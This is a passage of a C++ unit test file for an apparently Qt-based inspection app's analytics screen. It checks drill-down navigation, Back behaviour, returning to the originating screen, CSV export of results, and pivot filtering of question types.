    // Takes the second question where there is one. With a single question there is no other to
    // open, so the checks below are skipped.
    form->OnQuestionClick(form->questionList().size() > 1 ? 1 : 0);
    ASSERT_TRUE(idle(form));
    if (form->questionList().size() > 1) {
        // Zero rows and no panel for no results: the list is empty because nothing was loaded, not
        // because the service found nothing.
        EXPECT_EQ(form->pnlResultsList()->count(), 0);
        EXPECT_FALSE(form->pnlNoResults());
    }
}

TEST_F(AnalyticsTest, ARowOpensItsJobOnTopWithOnlyTheChosenChecklist) {
    AnalyticsForm* form = openAnalytics();
    ASSERT_TRUE(drillTo(form, QuestionTypeId::Boolean));
    ASSERT_GT(form->pnlResultsList()->count(), 0);
    // Copied before the tap, so the comparison doesn't depend on what the form does with its rows.
    const Job job = *form->pnlResultsList()->at(0).Job;
    form->OnResultClick(0);
    ASSERT_TRUE(idle(form));
    ASSERT_EQ(scenes().Top(), scene::Detail);
    EXPECT_TRUE(scenes().IsOpen(scene::Analytics));
    auto* detail = qobject_cast<DetailForm*>(scenes().Form(scene::Detail));
    ASSERT_TRUE(detail);
    EXPECT_EQ(detail->detail().Id, job.Id);
    // The detail is narrowed to the checklist drilled into, even if the job has others.
    EXPECT_EQ(detail->detail().ChecklistList, QList<QString>{form->selectedEval->Name});

    SceneHelper::BackReleased(*shell);
    // Back closes the detail and uncovers analytics as it was left, with its results shown and the
    // navigation still hidden.
    EXPECT_EQ(scenes().Top(), scene::Analytics);
    EXPECT_FALSE(shell->managerForm().navShown());
    EXPECT_TRUE(form->pnlResults());
}

TEST_F(AnalyticsTest, BackStepsUpTheDrillDownThenReturnsWhereAnalyticsWasOpenedFrom) {
    AnalyticsForm* form = openAnalytics();
    ASSERT_TRUE(drillTo(form, QuestionTypeId::Rating));
    // Each Back goes up one level, whatever the depth: the number of steps depends on whether the
    // section had several subsections. The loop ends at the checklists, where the sections panel
    // is gone.
    while (form->pnlSections()) {
        SceneHelper::BackReleased(*shell);
        ASSERT_TRUE(idle(form));
    }
    // At the top of the drill-down the scene is still open without its breadcrumb; it takes one
    // more Back to close it.
    EXPECT_FALSE(form->pnlBreadCrumb());
    EXPECT_TRUE(scenes().IsOpen(scene::Analytics));
    SceneHelper::BackReleased(*shell);
    EXPECT_EQ(scenes().Top(), scene::Home);
    EXPECT_FALSE(scenes().IsOpen(scene::Analytics));
    EXPECT_TRUE(shell->managerForm().navShown());
}

// Analytics closes to the screen shown when it was opened, whatever was opened on top of that
// screen and closed again before: a site's jobs over the sites, a job's checklists over the jobs.
TEST_F(AnalyticsTest, ClosingReturnsToTheScreenItWasOpenedFromWhateverWasVisitedBefore) {
    const struct {
        const char* name;
        QString from;
        bool visitOnTop; // a row opened the screen's next one on top, and back closed it
        bool backKey;    // closed by the back key, else by its close button
    } cases[] = {
        {"the sites", scene::Sites, false, false},
        {"the sites, after a site's jobs", scene::Sites, true, false},
        {"the sites, after a site's jobs, by the back key", scene::Sites, true, true},
        {"the jobs, after a job's checklists", scene::Jobs, true, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        scenes().OpenAlone(c.from);
        ASSERT_TRUE(idle(scenes().Form(c.from)));
        if (c.visitOnTop) {
            if (auto* sites = qobject_cast<SitesForm*>(scenes().Form(scene::Sites))) sites->OnSiteSelected(0);
            // Selecting a site opens its jobs on top, so a jobs form can exist in the sites cases
            // too. The check of c.from keeps those from opening a job as well.
            if (auto* jobs = qobject_cast<JobsForm*>(scenes().Form(scene::Jobs)); jobs && c.from == scene::Jobs) {
                // Jobs the operator hasn't started are passed over, and the loop stops once a
                // tapped job has opened the checklists.
                for (int i = 0; i < jobs->jobList().size() && !scenes().IsOpen(scene::Checklists); ++i)
                    if (jobs->jobList()[i].JobStatus != JobStatus::OperatorNotStarted) jobs->OnJobSelected(i);
            }
            // The screen started from and the one on top of it; without the second, the case would
            // not test a visit at all.
            ASSERT_EQ(scenes().OpenScenes().size(), 2);
            ASSERT_TRUE(idle(scenes().Form(scenes().Top())));
            SceneHelper::BackReleased(*shell);
            ASSERT_EQ(scenes().OpenScenes(), QStringList{c.from});
        }
        shell->managerForm().OnClickAnalytics(); // the side menu's entry
        auto* form = qobject_cast<AnalyticsForm*>(scenes().Form(scene::Analytics));
        ASSERT_TRUE(form && idle(form));
        if (c.backKey)
            SceneHelper::BackReleased(*shell);
        else
            form->OnClickCloseAnalytics();
        // Compares the whole list of open scenes, so it also fails if analytics or a screen
        // visited earlier is still open.
        EXPECT_EQ(scenes().OpenScenes(), QStringList{c.from});
        EXPECT_TRUE(shell->managerForm().navShown());
    }
}

TEST_F(AnalyticsTest, TheShownResultIsSharedAsACsvFileInTheReportFolder) {
    AnalyticsForm* form = openAnalytics();
    form->OnClickPivot();
    ASSERT_TRUE(idle(form));
    ASSERT_TRUE(drillTo(form, QuestionTypeId::Boolean));
    const std::optional<QString> path = form->ShareResults();
    ASSERT_TRUE(path);
    EXPECT_TRUE(path->startsWith(AnalyticsCsv::Folder() + '/'));
    EXPECT_TRUE(path->contains(form->selectedEval->Name));
    ASSERT_EQ(services.shared.size(), 1);
    EXPECT_EQ(services.shared[0].filePath, *path);
    QFile file(*path);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const QList<QStringList> read = readCsv(file.readAll());
    // The criterion, the header and one row each for Yes and No.
    ASSERT_EQ(read.size(), 4);
    // The criterion as the breadcrumb names it: the checklist down to the question.
    ASSERT_EQ(read[0].size(), 2);
    EXPECT_EQ(read[0][0], "Criterion");
    const QString criterion = read[0][1];
    EXPECT_TRUE(criterion.startsWith(form->selectedEval->Name + " > ")) << criterion.toStdString();
    EXPECT_TRUE(criterion.endsWith(" > " + form->selectedQuestion->Summary)) << criterion.toStdString();
    EXPECT_EQ(read[1], QStringList({"Answer", "Job Count"}));
    EXPECT_EQ(read[2], QStringList({"Yes", QString::number(form->pnlResultsList()->at(0).Count)}));

    // The jobs that said yes: the answer asked for ends the criterion, and each row's site, job
    // and dates stand in columns of their own.
    form->OnResultClick(0);
    ASSERT_TRUE(idle(form));
    ASSERT_GT(form->pnlResultsList()->count(), 0);
    const AnalyticsResult first = form->pnlResultsList()->at(0);
    ASSERT_TRUE(first.Job);
    const std::optional<QString> again = form->ShareResults();
    ASSERT_TRUE(again);
    QFile filtered(*again);
    ASSERT_TRUE(filtered.open(QIODevice::ReadOnly));
    const QList<QStringList> rows = readCsv(filtered.readAll());
    // The criterion and header lines, then one line for each job listed.
    ASSERT_EQ(rows.size(), 2 + form->pnlResultsList()->count());
    EXPECT_EQ(rows[0], QStringList({"Criterion", criterion + " = \"Yes\""}));
    EXPECT_EQ(rows[1], QStringList({"Site", "Job", "Start", "Last updated"}));
    const auto day = [](const DateTimeOffset& d) { return QDate(d.year(), d.month(), d.day()).toString(Qt::ISODate); };
    EXPECT_EQ(rows[2], QStringList({first.SiteName, first.Job->Reference, day(first.Job->ExpectedStartDate),
                                    day(first.Job->LastUpdated)}));

    // Nothing on the device takes a CSV file: the user hears so.
    EXPECT_TRUE(kit.toasts.isEmpty());
    services.handlersPresent = false;
    EXPECT_TRUE(form->ShareResults());
    // The pivot, the job list and this last call: with no application to take it, the file is
    // still written and handed over, its path is returned, and the toast comes on top.
    EXPECT_EQ(services.shared.size(), 3);
    EXPECT_EQ(kit.toasts, QStringList{QStringLiteral("No application can open this on this device.")});
}

TEST_F(AnalyticsTest, APivotLeavesOutTheTypesItCannotCount) {
    AnalyticsForm* form = openAnalytics();
    form->OnClickPivot();
    ASSERT_TRUE(idle(form));
    ASSERT_TRUE(drillTo(form, QuestionTypeId::Rating));
    // drillTo ends on the results of a Rating question; one step up shows the list of questions it
    // was picked from.
    form->StepBack();
    for (const Question& q : form->questionList())
        EXPECT_TRUE(q.QuestionTypeId == QuestionTypeId::Boolean || q.QuestionTypeId == QuestionTypeId::RAG ||
                    q.QuestionTypeId == QuestionTypeId::Option || q.QuestionTypeId == QuestionTypeId::Rating);
}

} // namespace
